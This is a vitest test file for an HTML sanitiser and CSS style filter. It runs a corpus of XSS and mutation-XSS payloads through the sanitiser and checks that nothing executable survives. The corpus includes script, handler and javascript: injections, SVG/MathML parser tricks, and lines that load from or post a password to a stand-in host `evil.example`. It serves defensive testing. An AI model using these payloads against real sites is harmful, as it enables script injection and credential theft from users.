/*
 * Runs hostile HTML fragments through `sanitizeHtml`, inspects the DOM parsed from the result, and
 * then checks which ordinary markup and inline styles survive. `rendered` sanitises and parses a
 * fragment, and `dangers` turns the parsed tree into a list of findings, so an empty list is the
 * pass condition. The same corpus is also scanned unsanitised, which shows that the scan itself
 * can find something. `filterStyle` is tested directly as a string function, then once more
 * through a whole element.
 */
import { describe, expect, it } from 'vitest'
import { filterStyle, richHtml, sanitizeHtml } from './sanitize'

// The sanitised text is rendered with v-html, so it is judged as the browser will hold it: parsed again.
function rendered(html: string): HTMLElement {
  // The box stays detached from the document. Setting `innerHTML` is the same kind of parse that
  // `v-html` performs, so markup that changes its meaning on a second reading shows up here, where
  // a check on the string would miss it.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/**
 * Both tag lists are CSS selector text that `dangers` joins with a comma, so an added entry must
 * be a valid selector and follow the same separators.
 */
const EXECUTABLE_TAGS = 'script, iframe, frame, object, embed, applet, svg, math, base, link, meta, style, template, noscript'
const FORM_TAGS = 'form, input, button, textarea, select, option, isindex, keygen'
/**
 * Compared with lower-cased attribute names, so entries must be in lower case.
 */
const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'background', 'poster', 'srcdoc']
/**
 * Spelled out apart from the property set in `sanitize.ts`, so the filter is not judged by its own
 * list; a property newly allowed there has to be added here before a scanned text may carry it.
 * The pattern is anchored at both ends: `background-color` passes, while `background` and
 * `min-width` do not.
 */
const KEPT_STYLE = /^(?:color|background-color|opacity|font(?:-family|-size|-style|-weight|-variant)?|line-height|letter-spacing|word-spacing|word-break|white-space|text-(?:align|decoration(?:-line|-color|-style)?|indent|transform)|vertical-align|(?:max-)?(?:width|height)|margin(?:-top|-right|-bottom|-left)?|padding(?:-top|-right|-bottom|-left)?)$/

/** Everything that could run, post, load or lay itself over the app; an empty list is a safe text. */
function dangers(box: HTMLElement): string[] {
  const found: string[] = []
  for (const el of Array.from(box.querySelectorAll(`${EXECUTABLE_TAGS}, ${FORM_TAGS}`))) found.push(`<${el.tagName.toLowerCase()}>`)
  for (const el of Array.from(box.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // Browsers ignore tabs and line breaks inside a URL scheme, so blanks and control characters
      // are removed before comparing: `java\tscr\nipt:` is judged as `javascript:`.
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
      if (name.startsWith('on')) found.push(`${name} on <${el.tagName.toLowerCase()}>`)
      // One data address is tolerated: an image type in the `src` of an IMG. The same address in a
      // link's `href` is still reported.
      if (URL_ATTRS.includes(name) && /^(?:javascript|vbscript|data):/.test(value) && !(name === 'src' && /^data:image\//.test(value) && el.tagName === 'IMG')) {
        found.push(`${name}=${attr.value}`)
      }
      // Any id or name is a finding whatever its value, because browsers expose such elements as
      // properties of `window` or `document`.
      if (name === 'id' || name === 'name') found.push(`${name}=${attr.value}`)
      // One foreign class among ours is enough to report the attribute. An empty `class` is
      // reported too, since splitting it gives one empty string, which the pattern refuses.
      if (name === 'class' && attr.value.split(/\s+/).some((c) => !/^rich-(?:div|p|img)$/.test(c))) found.push(`class=${attr.value}`)
      if (name === 'style') {
        // The filter removes the empty piece after a trailing semicolon, which is not a
        // declaration.
        for (const declaration of attr.value.split(';').filter((d) => d.trim() !== '')) {
          const property = declaration.split(':')[0].trim().toLowerCase()
          // An allowed property is still reported when its value could load or compute something,
          // as `width: expression(...)` would. Text without a colon is taken whole as the property
          // name and so fails the pattern.
          if (!KEPT_STYLE.test(property) || /url\(|expression|\\|javascript/i.test(declaration)) found.push(`style ${declaration.trim()}`)
        }
      }
    }
  }
  return found
}

// Scripts, handlers, links, frames and objects, SVG and MathML, styles, <base>, forms, and the
// mutation strings that turn harmless-looking markup into markup that runs once parsed again.
const corpus: [string, string][] = [
  ['script', '<script>window.pwned=1</script>'],
  ['script in mixed case with a source', '<ScRiPt src="//evil.example/x.js"></ScRiPt>'],
  ['script split by a null', '<scr\u0000ipt>window.pwned=1</scr\u0000ipt>'],
  ['img onerror', '<img src=x onerror=window.pwned=1>'],
  ['img onerror taking its source as code', '<img src=x:alert(alt) onerror=eval(src) alt=0>'],
  ['body onload', '<body onload="window.pwned=1">'],
  ['details ontoggle', '<details open ontoggle="window.pwned=1"><summary>x</summary></details>'],
  ['video source onerror', '<video><source onerror="window.pwned=1"></video>'],
  ['marquee onstart', '<marquee onstart="window.pwned=1">x</marquee>'],
  ['a handler on a paragraph', '<p onmouseover="window.pwned=1" onclick="window.pwned=1">x</p>'],
  ['javascript: link', '<a href="javascript:window.pwned=1">x</a>'],
  ['javascript: link with tabs and new lines', '<a href="java\tscr\nipt:window.pwned=1">x</a>'],
  ['javascript: link in entities', '<a href="&#x6A;&#x61;vascript&colon;window.pwned=1">x</a>'],
  ['javascript: link with leading blanks and case', '<a href="  JaVaScRiPt:window.pwned=1">x</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: link to a page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data: frame', '<iframe src="data:text/html,<script>parent.pwned=1</script>"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
  ['object', '<object data="javascript:window.pwned=1"></object>'],
  ['embed', '<embed src="javascript:window.pwned=1">'],
  ['svg onload', '<svg onload="window.pwned=1"></svg>'],
  ['svg with a script', '<svg><script>window.pwned=1</script></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:window.pwned=1"><text x="0" y="20">x</text></a></svg>'],
  ['svg animate to a javascript: link', '<svg><a><animate attributeName="href" values="javascript:window.pwned=1"/><text>x</text></a></svg>'],
  ['math link', '<math><mi xlink:href="javascript:window.pwned=1">x</mi></math>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1>'],
  ['form inside math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.pwned=1>'],
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>">'],
  ['style inside svg after a paragraph', '<svg></p><style><a id="</style><img src=1 onerror=window.pwned=1>">'],
  ['comment breaking out', '<!--<img src="--><img src=x onerror=window.pwned=1//">'],
  ['textarea holding a tag', '<textarea><img src=x onerror=window.pwned=1></textarea>'],
  ['title holding a tag', '<title><img src=x onerror=window.pwned=1></title>'],
  ['style element', '<style>body{display:none}</style>'],
  ['style with expression', '<div style="width: expression(window.pwned=1)">x</div>'],
  ['style with a javascript: url', '<div style="background:url(javascript:window.pwned=1)">x</div>'],
  ['style with an escaped url', '<div style="background-image: u\\72l(//evil.example/x.png)">x</div>'],
  ['style behaviour', '<p style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</p>'],
  ['full-screen overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">请重新登录</div>'],
  ['an overlay borrowed from the app', "<div class='van-overlay'>x</div>"],
  ['base', '<base href="https://evil.example/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.pwned=1">'],
  ['link import', '<link rel="import" href="https://evil.example/x.html">'],
  ['form posting elsewhere', '<form action="https://evil.example/steal"><input name="password" type="password"><button>登录</button></form>'],
  ['button formaction', '<button formaction="javascript:window.pwned=1">x</button>'],
  ['input autofocus onfocus', '<input autofocus onfocus="window.pwned=1">'],
  ['select', '<select><option>x</option></select>'],
  ['isindex', '<isindex action="javascript:window.pwned=1" type="image">'],
  ['clobbering ids', '<img id="app" name="cookie"><a id="lx-splash">x</a>'],
]

describe('the rich-text sanitiser on an XSS corpus', () => {
  it.each(corpus)('leaves nothing that runs of %s', (_name, html) => {
    // The paragraph in front is the control: a sanitiser that returned an empty string would pass
    // the danger check but lose this text. Some fragments bring a paragraph of their own, and
    // `querySelector` takes the first in document order, which is this one.
    const box = rendered(`<p>正文</p>${html}`)
    expect(dangers(box)).toEqual([])
    expect(box.querySelector('p')?.textContent).toBe('正文')
    // Sanitising what was kept changes nothing: the parsed text is stable, no second reading runs.
    expect(sanitizeHtml(box.innerHTML)).toBe(box.innerHTML)
  })

  it('finds the danger in each payload when nothing is sanitised, so the check above can fail', () => {
    // The corpus entries that a browser parses into something dangerous without any sanitiser.
    const raw = (html: string) => {
      const box = document.createElement('div')
      box.innerHTML = html
      return dangers(box)
    }
    // Counts corpus entries, not findings, so a fragment with several dangers adds one.
    const flagged = corpus.filter(([, html]) => raw(html).length > 0).length
    // Up to four entries may be harmless as parsed here. For example, a `<body onload>` set inside
    // a div loses its tag and handler under the HTML parsing rules. The bound grows with the
    // corpus, so each new entry that yields no finding uses up part of this allowance.
    expect(flagged).toBeGreaterThanOrEqual(corpus.length - 4)
  })

  it('keeps headings, lists, emphasis, tables, pictures and links', () => {
    const html =
      '<h1>标题</h1><h2>小标题</h2><h3>三级</h3><ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol>' +
      '<p><strong>重点</strong><em>强调</em><u>下划线</u><br></p><blockquote>引用</blockquote>' +
      '<table><tbody><tr><td>格</td></tr></tbody></table>' +
      '<img src="/pictures/a.png" alt="园区"><img src="https://cdn.example/b.jpg"><img src="data:image/png;base64,iVBORw0KGgo=">' +
      '<a href="https://example.org/x">网站</a><a href="/share?id=1&amp;type=2">分享</a><a href="tel:057188886666">电话</a><a href="mailto:a@example.org">邮件</a>'
    const box = rendered(html)
    // `querySelectorAll` returns document order, not selector order, so the expected list also
    // proves that nothing was moved. Tags outside the selector, such as `p` and `tbody`, are
    // simply not listed.
    expect(Array.from(box.querySelectorAll('h1, h2, h3, ul, ol, li, strong, em, u, br, blockquote, table, td')).map((e) => e.tagName.toLowerCase())).toEqual([
      'h1', 'h2', 'h3', 'ul', 'li', 'li', 'ol', 'li', 'strong', 'em', 'u', 'br', 'blockquote', 'table', 'td',
    ])
    // The `data:` picture survives although the shared address pattern does not match it:
    // DOMPurify has its own exception for image sources.
    expect(Array.from(box.querySelectorAll('img')).map((i) => i.getAttribute('src'))).toEqual([
      '/pictures/a.png',
      'https://cdn.example/b.jpg',
      'data:image/png;base64,iVBORw0KGgo=',
    ])
    expect(box.querySelector('img')?.getAttribute('alt')).toBe('园区')
    // The parser decodes `&amp;`, so the address reads back with a plain `&`. Telephone and mail
    // links get `_blank` as well, because the hook asks only whether the link has an `href`.
    expect(Array.from(box.querySelectorAll('a')).map((a) => [a.getAttribute('href'), a.getAttribute('target')])).toEqual([
      ['https://example.org/x', '_blank'],
      ['/share?id=1&type=2', '_blank'],
      ['tel:057188886666', '_blank'],
      ['mailto:a@example.org', '_blank'],
    ])
    // Also guards the scan against false alarms, since ordinary markup must produce no finding.
    expect(dangers(box)).toEqual([])
  })

  it('keeps our classes from replaceLabel and drops every other', () => {
    const box = document.createElement('div')
    // Goes through `richHtml` because the class rewrite happens there and not in `sanitizeHtml`.
    box.innerHTML = richHtml('<div class="old"><p>段</p><img src="/pictures/a.png"></div><span class=\'van-popup\'>x</span>')
    expect([box.querySelector('div')?.className, box.querySelector('p')?.className, box.querySelector('img')?.className]).toEqual(['rich-div', 'rich-p', 'rich-img'])
    // The rewrite gives a span no class, and `van-popup` is not one of ours, so no class is left
    // and the hook drops the whole attribute.
    expect(box.querySelector('span')?.hasAttribute('class')).toBe(false)
  })
})

describe('the style filter', () => {
  // Expected values are rebuilt text, not the input: each kept declaration becomes `property:
  // value`, joined by `; `, so `text-align:center` gains a blank. A refused declaration leaves its
  // neighbours alone.
  it.each([
    ['colour and size', 'color: #c00; font-size: 16px', 'color: #c00; font-size: 16px'],
    ['text and alignment', 'text-align:center;font-weight:bold;line-height:1.8', 'text-align: center; font-weight: bold; line-height: 1.8'],
    ['a colour function', 'color: rgb(255, 0, 0); background-color: rgba(0,0,0,.5)', 'color: rgb(255, 0, 0); background-color: rgba(0,0,0,.5)'],
    ['a Chinese font name', 'font-family: 微软雅黑, "PingFang SC"', 'font-family: 微软雅黑, "PingFang SC"'],
    ['a shorthand font with a line height', 'font: 14px/1.5 serif', 'font: 14px/1.5 serif'],
    ['spacing', 'margin: 0 auto; padding-left: 2em; letter-spacing: 1px', 'margin: 0 auto; padding-left: 2em; letter-spacing: 1px'],
    ['a size', 'width: 100%; max-width: 600px', 'width: 100%; max-width: 600px'],
    ['!important, which is dropped', 'color: red !important', 'color: red'],
    ['position', 'position: fixed; top: 0', ''],
    ['layering and display', 'z-index: 9999; display: none; transform: scale(9)', ''],
    ['a picture', 'background: url(/x.png)', ''],
    ['a picture in the colour property', 'background-color: url(/x.png)', ''],
    ['an expression', 'width: expression(alert(1))', ''],
    ['a variable', 'color: var(--van-primary-color)', ''],
    ['an escape', 'color: r\\65 d', ''],
    ['a comment', 'color: red/**/; font-size: 12px', 'font-size: 12px'],
    ['a negative margin', 'margin-top: -200px', ''],
    ['a negative fraction', 'margin-left: -.5em', ''],
    ['a hyphenated word', 'word-break: break-all; white-space: pre-wrap', 'word-break: break-all; white-space: pre-wrap'],
    ['one bad declaration among good ones', 'color: red; position: absolute; font-size: 12px', 'color: red; font-size: 12px'],
    ['no declaration at all', 'garbage', ''],
  ])('on %s', (_name, style, kept) => {
    // The minus sign is judged by what surrounds it. `-.5em` passes the character check but is
    // refused because its minus opens the value and a fraction follows; `break-all` is kept
    // because its minus stands between letters.
    expect(filterStyle(style)).toBe(kept)
  })

  it('drops the attribute when nothing is kept, and keeps the element', () => {
    // The first style filters to an empty string, which makes the hook drop the attribute; the
    // second is rewritten with a blank after the colon.
    const box = rendered('<span style="position:fixed">字</span><span style="color:red">红</span>')
    const spans = box.querySelectorAll('span')
    expect([spans[0].hasAttribute('style'), spans[0].textContent]).toEqual([false, '字'])
    expect(spans[1].getAttribute('style')).toBe('color: red')
  })
})
